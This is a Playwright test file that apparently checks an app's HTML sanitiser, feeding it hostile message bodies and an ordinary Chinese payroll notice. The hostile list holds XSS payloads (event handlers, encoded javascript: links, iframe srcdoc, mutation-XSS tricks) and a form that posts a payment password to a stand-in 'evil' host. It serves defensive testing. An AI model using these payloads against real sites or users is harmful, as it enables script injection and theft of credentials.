/*
 * Builds one harness page, hands it HTML strings through `window.htmlHarness.show` and inspects
 * the DOM that comes out. The first test draws the whole hostile table in a single call and judges
 * mainly by absence: no marker in `window.__ran`, no dialog, no extra page or frame, an unchanged
 * address. The second draws one ordinary body and checks that its structure survives and that its
 * link opens a second page. Both register their routes before opening the page and wait for
 * `data-harness-ready` before calling `show`.
 */
import { expect, test } from './fixtures';
import { HarnessPage } from './harness_page';

/*
 * Message bodies through the app's one HTML view in Chromium, on a page without the app's Content-Security-Policy,
 * so that the sanitiser alone stands between a hostile body and the page: nothing runs, nothing navigates, the
 * readable text stays; a real-world body keeps its paragraphs, lists, table, images and links, and a link opens in
 * the system browser (the web build's new window), never in the page itself.
 */

const harness = new HarnessPage({ folder: 'e2e/html_harness', base: '/__html/' });

// The page is built once for both tests. A timeout set inside this hook applies to the hook
// itself, so the build gets 180 seconds while the tests keep their usual limit.
test.beforeAll(async () => {
  test.setTimeout(180_000);
  await harness.build();
});

/** Every payload reports to `window.__ran` if it ever runs. */
const HOSTILE: readonly (readonly [name: string, html: string, text: string])[] = [
  ['script tag', '<p>正文一</p><script>window.__ran.push("script")</script>', '正文一'],
  ['mixed-case script', '<ScRiPt>window.__ran.push("mixed")</sCrIpT><p>大小写标签</p>', '大小写标签'],
  ['img onerror', '<img src="x" onerror="window.__ran.push(\'img\')"><p>图片之后</p>', '图片之后'],
  ['mixed-case img handler', '<IMG SRC=x OnErRoR=window.__ran.push("IMG")>大写图片', '大写图片'],
  [
    'srcset onerror',
    '<img srcset="x 1x" onerror="window.__ran.push(\'srcset\')"><p>多源图片</p>',
    '多源图片',
  ],
  [
    'svg onload',
    '<svg onload="window.__ran.push(\'svg\')"><circle r="5"></circle></svg><p>矢量之后</p>',
    '矢量之后',
  ],
  [
    'svg script',
    '<svg><script>window.__ran.push("svg script")</script></svg><p>矢量脚本后</p>',
    '矢量脚本后',
  ],
  ['body onload', '<body onload="window.__ran.push(\'body\')"><p>正文主体</p></body>', '正文主体'],
  [
    'details ontoggle',
    '<details open ontoggle="window.__ran.push(\'toggle\')"><summary>摘要</summary>展开详情</details>',
    '摘要展开详情',
  ],
  ['javascript: link', '<a href="javascript:window.__ran.push(\'link\')">脚本链接</a>', '脚本链接'],
  [
    'mixed-case javascript: link',
    '<a href="JaVaScRiPt:window.__ran.push(\'Link\')">大小写链接</a>',
    '大小写链接',
  ],
  [
    'entity-encoded javascript: links',
    '<a href="&#106;&#97;vascript:window.__ran.push(\'entity\')">编码链接</a>' +
      '<a href="java&#x09;script:window.__ran.push(\'tab\')">制表链接</a>' +
      '<a href=" &#x6A;avascript&colon;window.__ran.push(\'colon\')">冒号链接</a>',
    '编码链接制表链接冒号链接',
  ],
  [
    'data: link',
    '<a href="data:text/html;base64,PHNjcmlwdD5vcGVuZXIuX19yYW4ucHVzaCgnZGF0YScpPC9zY3JpcHQ+">数据链接</a>',
    '数据链接',
  ],
  [
    'iframes',
    '<iframe src="javascript:parent.__ran.push(\'iframe\')"></iframe>' +
      '<iframe srcdoc="<script>parent.__ran.push(\'srcdoc\')</script>"></iframe><p>框架之后</p>',
    '框架之后',
  ],
  [
    'object and embed',
    '<object data="javascript:window.__ran.push(\'object\')"></object>' +
      '<embed src="javascript:window.__ran.push(\'embed\')"><p>对象之后</p>',
    '对象之后',
  ],
  [
    'style tag and attribute',
    '<style>body{display:none}</style><p style="position:fixed;inset:0;background:red">样式文字</p>',
    '样式文字',
  ],
  [
    'form',
    '<form action="https://evil.example.net/steal"><input name="payPassword" value="1">' +
      '<button formaction="javascript:window.__ran.push(\'form\')">确认提交</button></form>',
    '确认提交',
  ],
  [
    'meta refresh and base',
    '<meta http-equiv="refresh" content="0;url=https://evil.example.net/">' +
      '<base href="https://evil.example.net/"><p>刷新之后</p>',
    '刷新之后',
  ],
  [
    'math mutation',
    '<math><mtext><table><mglyph><style><img src=x onerror=window.__ran.push("mxss")></style></mglyph>' +
      '</table></mtext></math><p>数学之后</p>',
    '数学之后',
  ],
  [
    'noscript mutation',
    '<noscript><p title="</noscript><img src=x onerror=window.__ran.push(\'noscript\')>"></noscript><p>无脚本后</p>',
    '无脚本后',
  ],
];

/** A back office's ordinary body. */
const REAL_WORLD =
  '<h3>发薪单审核提醒</h3><p>发薪单<strong>「12月工资」</strong>已提交，请<em>尽快</em>审核。</p>' +
  '<ul><li>用工单位：广州番禺食品加工有限公司</li><li>发薪人数：2人</li></ul><ol><li>打开「发薪审核」</li></ol>' +
  '<table border="1"><thead><tr><th>姓名</th><th>金额</th></tr></thead><tbody><tr><td>孙丽</td><td>200.00</td></tr>' +
  '</tbody></table><p><img src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk' +
  '+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==" alt="图示" width="20" height="20"></p>' +
  '<p>详见<a href="https://example.com/help/bill">帮助中心</a>。</p>';

// The cases share one page, so a single payload that runs fails the whole test; the string it
// pushed tells which one it was.
test('hostile bodies run no script, navigate nowhere and keep their readable text', async ({ page }) => {
  const dialogs: string[] = [];
  // Once a listener is attached, Playwright leaves the dialog to it, and the page stays blocked
  // until the dialog is dismissed or accepted.
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  // Answering the hostile host locally lets an escaped navigation succeed, so it shows up as a
  // changed address or a new page instead of a network error. Routing on the context covers newly
  // opened pages too.
  await page.context().route('https://evil.example.net/**', (route) => route.fulfill({ body: 'evil' }));
  // Runs before any script of a document, so the array exists by the time a payload could push to
  // it. A child frame gets an array of its own, which is why the frame payloads write to
  // `parent.__ran`.
  await page.addInitScript(() => {
    (window as Window & { __ran?: string[] }).__ran = [];
  });
  await harness.open(page);
  await expect(page.locator('body[data-harness-ready]')).toHaveCount(1);
  const address = page.url();
  // Only name and markup go to the page; the expected text stays here for the comparison below.
  await page.evaluate(
    (cases) => (window as Window & { htmlHarness?: { show(cases: unknown): void } }).htmlHarness!.show(cases),
    HOSTILE.map(([name, html]) => ({ name, html })),
  );
  const app = page.locator('#app');
  for (const [name, , text] of HOSTILE) {
    // A string given to `toHaveText` must match the whole text content, so leaked source fails as
    // well: the style case has to read exactly "样式文字", without "body{display:none}" in front.
    await expect(app.locator(`[data-case="${name}"]`), name).toHaveText(text);
  }
  // `img` and `a` are not in this list because they may stay as bare elements; the attribute check
  // below judges them.
  await expect(
    app.locator('script, style, iframe, object, embed, form, input, button, meta, base, svg, math, noscript'),
  ).toHaveCount(0);
  // Flattens the tree into entries such as "A href=…" or "IMG src=x". An element without
  // attributes adds no entry, so a stripped `a` passes while one that kept its `href` is reported.
  const attributes = await app.evaluate((root) =>
    [...root.querySelectorAll('*')].flatMap((element) =>
      [...element.attributes].map((attribute) => `${element.tagName} ${attribute.name}=${attribute.value}`),
    ),
  );
  // Only the view's own class and the scoped-style marks remain: no handler, style, link or source.
  expect(
    attributes.filter((entry) => !/^(DIV class=html-view|SECTION data-case=|DIV data-v-)/.test(entry)),
  ).toEqual([]);

  // An `a` without `href` has no link role, so the role query passes over it; the second loop
  // finds it by tag and clicks it too.
  for (const link of await app.getByRole('link').all()) await link.click();
  for (const link of await app.locator('a').all()) await link.click();
  // The error of an image that fails to load, and a page refresh, come a moment after the body is drawn.
  await page.waitForTimeout(500);
  // Read only after the clicks and the wait, so that late effects count. One frame means just the
  // main frame, and one page means that no click opened a window.
  expect(await page.evaluate(() => (window as Window & { __ran?: string[] }).__ran)).toEqual([]);
  expect(dialogs).toEqual([]);
  expect(page.url()).toBe(address);
  expect(page.frames()).toHaveLength(1);
  expect(page.context().pages()).toHaveLength(1);
  // A hostile `body{display:none}` that took effect would fail here.
  await expect(page.locator('body')).toBeVisible();
});

// The counterpart of the hostile test: a sanitiser that simply dropped everything would fail here.
test('a real-world body keeps its look, and its link opens in the system browser', async ({ page }) => {
  await page.context().route('https://example.com/**', (route) => route.fulfill({ body: '帮助中心' }));
  await harness.open(page);
  await expect(page.locator('body[data-harness-ready]')).toHaveCount(1);
  const address = page.url();
  await page.evaluate(
    (cases) => (window as Window & { htmlHarness?: { show(cases: unknown): void } }).htmlHarness!.show(cases),
    [{ name: 'real', html: REAL_WORLD }],
  );
  const body = page.locator('[data-case="real"] .html-view');
  await expect(body.locator('h3')).toHaveText('发薪单审核提醒');
  await expect(body.locator('strong')).toHaveText('「12月工资」');
  await expect(body.locator('ul > li')).toHaveCount(2);
  await expect(body.locator('ol > li')).toHaveText(['打开「发薪审核」']);
  await expect(body.locator('table th')).toHaveText(['姓名', '金额']);
  await expect(body.locator('table td')).toHaveText(['孙丽', '200.00']);
  const image = body.getByRole('img', { name: '图示' });
  await expect(image).toHaveAttribute('src', /^data:image\/png;base64,/);
  // `naturalWidth` is 0 until the picture has been decoded, hence the poll. The expected 1 is the
  // picture's own width, not the 20 of its `width` attribute, so it proves that the data was
  // really drawn.
  await expect.poll(() => image.evaluate((element: HTMLImageElement) => element.naturalWidth)).toBe(1);
  await page.screenshot({ path: 'test-results/screens/message_body.png' });

  // Listening starts before the click and is awaited after it; otherwise the new page could open
  // before anyone waits for it.
  const opened = page.context().waitForEvent('page');
  await body.getByRole('link', { name: '帮助中心' }).click();
  const browser = await opened;
  // A new page can report a blank address before its navigation commits, so the address is polled.
  await expect.poll(() => browser.url()).toBe('https://example.com/help/bill');
  expect(page.url()).toBe(address);
  await expect(body).toContainText('详见帮助中心。');
});
